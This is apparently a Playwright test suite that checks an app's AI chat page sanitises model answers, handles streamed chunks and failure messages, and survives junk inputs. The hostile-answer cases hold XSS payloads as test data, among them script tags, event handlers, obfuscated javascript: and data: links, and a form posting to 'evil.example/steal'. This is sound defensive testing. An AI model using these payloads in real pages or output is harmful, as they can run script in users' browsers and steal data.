// Answers on the AI page: streams and whole answers rendered as Markdown and sanitised, failure
// bubbles, hostile model output whole and split across chunks, and junk on every page function.
import type { Page, Request } from '@playwright/test';
import { expect, test } from '../fixtures';
import { bubbles, openAiPage, type AiPage } from './ai-page-shell';

const ALLOWED_TAGS = new Set(
  'P BR HR STRONG EM DEL CODE PRE BLOCKQUOTE UL OL LI H1 H2 H3 H4 H5 H6 TABLE THEAD TBODY TR TH TD A'.split(
    ' ',
  ),
);
const ALLOWED_ATTRIBUTES = new Set(['href', 'title', 'start', 'align', 'rel']);

/**
 * Every element and attribute in the answers' bubbles (not the page's own buttons and cards), less
 * the focus stop the page gives code blocks and tables.
 */
function answerMarkup(page: Page): Promise<{ tags: string[]; attributes: string[]; hrefs: string[] }> {
  return page.evaluate(() => {
    const tags = new Set<string>();
    const attributes = new Set<string>();
    const hrefs: string[] = [];
    for (const bubble of Array.from(document.querySelectorAll('#messageList > .bot-message'))) {
      for (const element of Array.from(bubble.querySelectorAll('*'))) {
        tags.add(element.tagName);
        const scrolls = element.tagName === 'PRE' || element.tagName === 'TABLE';
        for (const attribute of Array.from(element.attributes)) {
          if (!(scrolls && attribute.name === 'tabindex' && attribute.value === '0'))
            attributes.add(attribute.name);
        }
        if (element.hasAttribute('href')) hrefs.push(element.getAttribute('href')!);
      }
    }
    return { tags: [...tags], attributes: [...attributes], hrefs };
  });
}

/** Opens the AI page with no icon to load, and records every request made after it loaded. */
async function quietPage(
  openShell: Parameters<typeof openAiPage>[0],
): Promise<AiPage & { requests: Request[] }> {
  const ai = await openAiPage(openShell, { metadata: { title: 'Quiet page', url: 'about:blank' } });
  const requests: Request[] = [];
  ai.page.on('request', (request) => requests.push(request));
  return { ...ai, requests };
}

/** Delivers `text` as a stream, cut at each "¦". */
async function streamAnswer(ai: AiPage, text: string): Promise<void> {
  await ai.host.call('startMessageStream');
  const parts = text.split('¦');
  for (let index = 0; index < parts.length; index++) {
    await ai.host.call('receiveMessageFromAndroid', parts[index], true, index === parts.length - 1);
  }
}

const hit = (page: Page): Promise<unknown> => page.evaluate(() => (window as { __hit?: unknown }).__hit);

test.describe('AI page: hostile answers', () => {
  // "¦" marks where the stream is cut; the whole answer is the same text without the marks.
  const cases: { name: string; answer: string; text?: string }[] = [
    { name: 'a script element', answer: 'a<scr¦ipt>window.__hit = 1</scr¦ipt>b' },
    {
      name: 'event handlers',
      answer:
        '<p onclick="window.__hit=2" onmouse¦over="window.__hit=2">tap</p><b onpointerdown=window.__hit=2>x</b>',
    },
    { name: 'an image with onerror', answer: '<im¦g src=x onerror="window.__hit=3">' },
    {
      name: 'svg',
      answer: '<sv¦g onload="window.__hit=4"><script>window.__hit=4</script><circle r=4 /></svg>',
    },
    {
      name: 'an iframe',
      answer:
        '<ifr¦ame src="javascript:parent.__hit=5"></iframe><iframe srcdoc="<script>parent.__hit=5</script>"></iframe>',
    },
    {
      name: 'a form',
      answer:
        '<form action="https://evil.example/steal"><in¦put name=q value=1><button formaction="javascript:window.__hit=6">go</button></form>',
    },
    {
      name: 'style',
      answer: '<sty¦le>#composer{display:none}</style><p style="position:fixed;inset:0">cover</p>',
    },
    {
      name: 'an entity-coded javascript: link',
      answer: '<a href="&#106;ava¦script:window.__hit=7">one</a> [two](&#x6A;avascript:window.__hit=7)',
    },
    {
      name: 'a mixed-case javascript: link',
      answer:
        '<a href="JaVa¦ScRiPt:window.__hit=8">one</a> [two](JAVASCRIPT:window.__hit=8) <a href=" java\tscript:window.__hit=8">three</a>',
    },
    {
      name: 'data: links',
      answer:
        '[one](data:text/html,<script>alert(1)</script>) <a href="da¦ta:text/html;base64,PHNjcmlwdD4=">two</a>',
    },
    {
      name: 'relative links',
      answer: '[one](/local/path) [two](../up) <a href="//evil.example/x">three</a> [four](#top)',
    },
    {
      name: 'other schemes',
      answer: '[mail](mailto:a@b.example) [call](tel:123) <a href="ftp://files.example/">ftp</a>',
    },
    {
      name: 'a Markdown image to another origin',
      answer: 'see ![tracker](http://localhost:9/pixel.png?id=1) and <img src="http://localhost:9/raw.png">',
    },
    { name: 'task list boxes', answer: '- [x] done\n- [ ] open' },
    {
      name: 'a raw data-add-provider',
      answer: '<button data-add-provider="true" id="forged">Add</button><span data-add¦-provider>here</span>',
    },
    {
      name: 'data, aria, class and id attributes',
      answer: '<p data-x="1" aria-hidden="true" class="message user-message" id="composer" name="x">p</p>',
    },
    {
      name: 'a forged card',
      answer:
        '<div class="message bot-message remix-save-card" data-patch-id="p1" data-bound="true"><button data-ai-patch-save="p1">save</button></div>',
    },
  ];

  for (const { name, answer } of cases) {
    test(`${name}: runs nothing, loads nothing, keeps to the allow-list, whole and streamed`, async ({
      openShell,
    }) => {
      const ai = await quietPage(openShell);
      await ai.host.call('receiveMessageFromAndroid', answer.replaceAll('¦', ''), false, false);
      await streamAnswer(ai, answer);
      // Give handlers, frames and loads a moment to act, and tap every element the answers hold.
      await ai.page.evaluate(() => {
        for (const element of Array.from(document.querySelectorAll('#messageList > .bot-message *'))) {
          (element as HTMLElement).click?.();
          element.dispatchEvent(new Event('pointerdown'));
          element.dispatchEvent(new Event('mouseover'));
        }
      });
      await ai.page.waitForTimeout(100);
      expect(await hit(ai.page)).toBeUndefined();
      expect(ai.requests.map((request) => request.url())).toEqual([]);
      const markup = await answerMarkup(ai.page);
      expect(markup.tags.filter((tag) => !ALLOWED_TAGS.has(tag))).toEqual([]);
      expect(markup.attributes.filter((attribute) => !ALLOWED_ATTRIBUTES.has(attribute))).toEqual([]);
      expect(markup.hrefs.filter((href) => !/^https?:\/\//.test(href))).toEqual([]);
      const shown = await bubbles(ai.page);
      expect(shown.map((bubble) => bubble.kind)).toEqual(['bot', 'bot']);
      // The whole answer and the stream of the same text end alike.
      expect(shown[1]!.html).toBe(shown[0]!.html);
      // The page's own state is untouched by look-alikes.
      await ai.page.evaluate(() => {
        (window as unknown as { notifyAiPatchSaved: (r: unknown) => void }).notifyAiPatchSaved({
          patchId: 'p1',
          success: true,
        });
      });
      expect(
        await ai.page.locator('#messageList .remix-save-card, #messageList [data-patch-id]').count(),
      ).toBe(0);
      expect(ai.host.callsOf('openAddAiProvider')).toEqual([]);
      expect(await ai.page.locator('#composer').isVisible()).toBe(true);
      expect(ai.shell.pageErrors).toEqual([]);
    });
  }

  test('links keep only http and https addresses, open no window reference, and the rest becomes text', async ({
    openShell,
  }) => {
    const ai = await quietPage(openShell);
    await ai.host.call(
      'receiveMessageFromAndroid',
      '[site](https://coast.example.org/tides "Tides") <a href="http://a.example/">plain</a> [bad](javascript:x) <a title="t">bare</a>',
    );
    const html = (await bubbles(ai.page))[0]!.html;
    expect(html).toBe(
      '<p><a href="https://coast.example.org/tides" title="Tides" rel="noopener noreferrer">site</a> ' +
        '<a href="http://a.example/" rel="noopener noreferrer">plain</a> bad bare</p>\n',
    );
  });

  test('what Markdown is for survives: bold, lists, an aligned table, fenced code, links and single-line breaks', async ({
    openShell,
  }) => {
    const ai = await quietPage(openShell);
    const answer = [
      '# Title',
      'line one',
      'line two with **bold**, *em*, ~~gone~~ and `code`',
      '',
      '3. third',
      '4. fourth',
      '',
      '- a',
      '- b',
      '',
      '> quoted',
      '',
      '| left | centre | right |',
      '|:--|:-:|--:|',
      '| 1 | 2 | 3 |',
      '',
      '```js',
      'const x = 1 < 2;',
      '```',
      '',
      '---',
      '[link](https://a.example/)',
    ].join('\n');
    await streamAnswer(ai, answer.slice(0, 100) + '¦' + answer.slice(100));
    const html = (await bubbles(ai.page))[0]!.html;
    for (const part of [
      '<h1>Title</h1>',
      '<p>line one<br>line two with <strong>bold</strong>, <em>em</em>, <del>gone</del> and <code>code</code></p>',
      '<ol start="3">\n<li>third</li>\n<li>fourth</li>\n</ol>',
      '<ul>\n<li>a</li>\n<li>b</li>\n</ul>',
      '<blockquote>\n<p>quoted</p>\n</blockquote>',
      '<th align="left">left</th>\n<th align="center">centre</th>\n<th align="right">right</th>',
      '<pre tabindex="0"><code>const x = 1 &lt; 2;\n</code></pre>',
      '<hr>',
      '<a href="https://a.example/" rel="noopener noreferrer">link</a>',
    ]) {
      expect(html).toContain(part);
    }
  });

  test('without the renderer, answers show as escaped text with line breaks', async ({ openShell }) => {
    const ai = await openAiPage(openShell);
    await ai.shell.context.route('**/chat/marked.js', (route) => route.fulfill({ status: 404, body: '' }));
    await ai.host.open();
    await ai.host.call('receiveMessageFromAndroid', '**not bold**\n<script>window.__hit=1</script><b>b</b>');
    expect((await bubbles(ai.page))[0]!.html).toBe(
      '**not bold**<br>&lt;script&gt;window.__hit=1&lt;/script&gt;&lt;b&gt;b&lt;/b&gt;',
    );
    expect(await hit(ai.page)).toBeUndefined();
  });

  const ESCAPED = 'a&lt;img src=x onerror="window.__hit=1"&gt;&lt;b&gt;b&lt;/b&gt;';
  const brokenRenderers: { name: string; body: string; html: string }[] = [
    {
      name: 'a renderer that throws',
      body: 'window.marked = { Marked: function () { this.parse = () => { throw new Error("x"); }; } };',
      html: ESCAPED,
    },
    {
      name: 'a renderer that gives no text',
      body: 'window.marked = { Marked: function () { this.parse = () => ({ html: "<b>x</b>" }); } };',
      html: ESCAPED,
    },
    {
      name: 'a renderer that passes markup through',
      body: 'window.marked = { Marked: function () { this.parse = (t) => t; } };',
      html: 'ab',
    },
    {
      name: 'a renderer of another shape',
      body: 'window.marked = function (t) { return t; };',
      html: ESCAPED,
    },
  ];
  for (const { name, body, html: expected } of brokenRenderers) {
    test(`${name} never puts unsanitised markup into a bubble`, async ({ openShell }) => {
      const ai = await openAiPage(openShell);
      await ai.shell.context.route('**/chat/marked.js', (route) =>
        route.fulfill({ status: 200, contentType: 'text/javascript', body }),
      );
      await ai.host.open();
      await ai.host.call('receiveMessageFromAndroid', 'a<img src=x onerror="window.__hit=1"><b>b</b>');
      expect((await bubbles(ai.page))[0]!.html).toBe(expected);
      await ai.page.waitForTimeout(50);
      expect(await hit(ai.page)).toBeUndefined();
      expect(ai.shell.pageErrors).toEqual([]);
    });
  }
});

test.describe('AI page: streams and failures', () => {
  const kinds = async (ai: AiPage): Promise<[string, string][]> =>
    (await bubbles(ai.page)).map((bubble) => [bubble.kind, bubble.text]);

  test('every chunk re-renders the whole stream text: a bold span split across two chunks', async ({
    openShell,
  }) => {
    const ai = await openAiPage(openShell);
    await ai.host.call('startMessageStream');
    expect(await ai.page.locator('#typingIndicator').isVisible()).toBe(true);
    await ai.host.call('receiveMessageFromAndroid', 'one **bo', true, false);
    expect(await ai.page.locator('#typingIndicator').isVisible()).toBe(false);
    expect((await bubbles(ai.page))[0]!.html).toBe('<p>one **bo</p>\n');
    await ai.host.call('receiveMessageFromAndroid', '', true, false);
    await ai.host.call('receiveMessageFromAndroid', 'ld** two', true, true);
    expect((await bubbles(ai.page))[0]!.html).toBe('<p>one <strong>bold</strong> two</p>\n');
    // The stream closed: the next chunk opens a bubble of its own, without startMessageStream.
    await ai.host.call('receiveMessageFromAndroid', 'next', true);
    expect(await kinds(ai)).toEqual([
      ['bot', 'one bold two'],
      ['bot', 'next'],
    ]);
  });

  test('a whole answer during a stream gets its own bubble and the stream goes on', async ({ openShell }) => {
    const ai = await openAiPage(openShell);
    await ai.host.call('receiveMessageFromAndroid', 'streamed ', true, false);
    await ai.host.call('receiveMessageFromAndroid', 'whole');
    await ai.host.call('receiveMessageFromAndroid', 'on', true, true);
    expect(await kinds(ai)).toEqual([
      ['bot', 'streamed on'],
      ['bot', 'whole'],
    ]);
  });

  test('startMessageStream forgets the open bubble without emptying it', async ({ openShell }) => {
    const ai = await openAiPage(openShell);
    await ai.host.call('receiveMessageFromAndroid', 'first part', true, false);
    await ai.host.call('startMessageStream');
    await ai.host.call('receiveMessageFromAndroid', 'second', true, true);
    expect(await kinds(ai)).toEqual([
      ['bot', 'first part'],
      ['bot', 'second'],
    ]);
  });

  const failures: {
    name: string;
    before: string[];
    call: 'showAiErrorMessage' | 'showAiMissingKeyMessage';
    message: unknown;
    after: [string, string][];
  }[] = [
    {
      name: 'an error before any chunk',
      before: [],
      call: 'showAiErrorMessage',
      message: 'Timed out',
      after: [['bot', 'Timed out']],
    },
    {
      name: 'an error after text',
      before: ['some text'],
      call: 'showAiErrorMessage',
      message: '',
      after: [
        ['bot', 'some text'],
        ['bot', 'AI request failed'],
      ],
    },
    {
      name: 'an error after blanks',
      before: ['  ', '\n'],
      call: 'showAiErrorMessage',
      message: '<b>bad</b>',
      after: [['bot', '<b>bad</b>']],
    },
    {
      name: 'a missing key during a stream',
      before: ['partial answer'],
      call: 'showAiMissingKeyMessage',
      message: 'No key',
      after: [['bot', 'No key. 添加']],
    },
    {
      name: 'a missing key with no message',
      before: [],
      call: 'showAiMissingKeyMessage',
      message: undefined,
      after: [['bot', 'AI API key not set. 添加']],
    },
  ];
  for (const { name, before, call, message, after } of failures) {
    test(`${name}`, async ({ openShell }) => {
      const ai = await openAiPage(openShell);
      await ai.host.call('startMessageStream');
      for (const chunk of before) await ai.host.call('receiveMessageFromAndroid', chunk, true, false);
      await ai.host.call(call, message);
      expect(await kinds(ai)).toEqual(after);
      expect(await ai.page.locator('#typingIndicator').isVisible()).toBe(false);
      expect(await ai.page.locator('#emptyState').isVisible()).toBe(false);
      // The stream is closed: the next chunk opens a new bubble.
      await ai.host.call('receiveMessageFromAndroid', 'later', true, true);
      expect((await kinds(ai)).at(-1)).toEqual(['bot', 'later']);
    });
  }

  test("the missing-key bubble's add button opens the add-provider screen", async ({ openShell }) => {
    const ai = await openAiPage(openShell);
    await ai.host.call('showAiMissingKeyMessage', 'Set a key');
    const button = ai.page.locator('#messageList .inline-link[data-add-provider="true"]');
    expect(await button.textContent()).toBe('添加');
    await button.click();
    await ai.host.waitForCalls('openAddAiProvider', 1);
  });

  test('a streamed answer through the provider: the user bubble, the dots, and the answer scrolled into view', async ({
    openShell,
  }) => {
    const ai = await openAiPage(openShell);
    for (let index = 0; index < 12; index++)
      await ai.host.call('receiveMessageFromAndroid', `filler ${index}\n\n`.repeat(4));
    await ai.page.locator('#messageInput').fill('and now?');
    await ai.page.locator('#sendButton').click();
    await ai.host.waitForCalls('sendMessage', 1);
    await ai.host.settled();
    await expect
      .poll(() =>
        ai.page.evaluate(() => {
          const list = document.getElementById('messageList')!;
          return Math.abs(list.scrollTop + list.clientHeight - list.scrollHeight) <= 1;
        }),
      )
      .toBe(true);
    expect((await kinds(ai)).slice(-2)).toEqual([
      ['user', 'and now?'],
      ['bot', 'Answer to: and now?\n\none point\nanother point'],
    ]);
  });
});

test.describe('AI page: junk on the page functions', () => {
  test('non-texts, throwing objects, wrong records and huge texts never throw and never show markup', async ({
    openShell,
  }) => {
    const ai = await openAiPage(openShell);
    const thrown = await ai.page.evaluate(() => {
      const page = window as unknown as Record<string, (...args: unknown[]) => unknown>;
      const hostile = {
        toString() {
          throw new Error('toString');
        },
        get patchId() {
          throw new Error('getter');
        },
      };
      const errors: string[] = [];
      const calls: [string, unknown[]][] = [
        ['receiveMessageFromAndroid', [42, 'yes', 1]],
        ['receiveMessageFromAndroid', [hostile, true, hostile]],
        ['receiveMessageFromAndroid', [null, true, true]],
        ['receiveMessageFromAndroid', [Symbol('s')]],
        ['showAiErrorMessage', [hostile]],
        ['showAiErrorMessage', [{ message: 'x' }]],
        ['showAiMissingKeyMessage', [17]],
        ['startMessageStream', [hostile]],
        ['refreshAiConfig', [hostile]],
        ['showAiCssPatchCard', [hostile]],
        ['showAiCssPatchCard', ['{"patchId":"text"}']],
        ['notifyAiPatchSaved', [null]],
        ['notifyAiPatchChanged', [hostile]],
        ['notifyAiPatchChanged', [{ success: true, clearAll: 'true', patchId: ['ai-css-patch'] }]],
      ];
      for (const [name, args] of calls) {
        try {
          page[name]!(...args);
        } catch (error) {
          errors.push(`${name}: ${String(error)}`);
        }
      }
      return errors;
    });
    expect(thrown).toEqual([]);
    expect((await bubbles(ai.page)).map((bubble) => [bubble.kind, bubble.text])).toEqual([
      ['bot', ''],
      ['bot', ''],
      ['bot', ''],
      ['bot', 'AI request failed'],
      ['bot', 'AI request failed'],
      ['bot', 'AI API key not set. 添加'],
      ['bot', expect.stringContaining('补丁 ai-css-patch 已通过')],
      ['bot', '保存到脚本失败，请重试'],
      ['bot', '改造操作失败，请重试'],
    ]);
    // The one card (both records without a usable id) is still applied: clearAll must be true.
    expect(await ai.page.locator('.remix-save-card [data-ai-patch-save]').count()).toBe(1);
    expect(ai.shell.pageErrors).toEqual([]);
  });

  test('a huge whole answer is cut, a stream stops growing at the bound', async ({ openShell }) => {
    const ai = await openAiPage(openShell);
    const lengths = await ai.page.evaluate(() => {
      const page = window as unknown as Record<string, (...args: unknown[]) => void>;
      page['receiveMessageFromAndroid']!('a'.repeat(600 * 1024));
      page['receiveMessageFromAndroid']!('b'.repeat(500 * 1024), true, false);
      page['receiveMessageFromAndroid']!('c'.repeat(100 * 1024), true, false);
      page['receiveMessageFromAndroid']!('d', true, true);
      return Array.from(document.querySelectorAll('#messageList > .message')).map(
        (bubble) => (bubble.textContent ?? '').length,
      );
    });
    // The text nodes and a closing newline of the renderer's paragraph.
    expect(lengths).toEqual([512 * 1024 + 1, 500 * 1024 + 2]);
  });
});
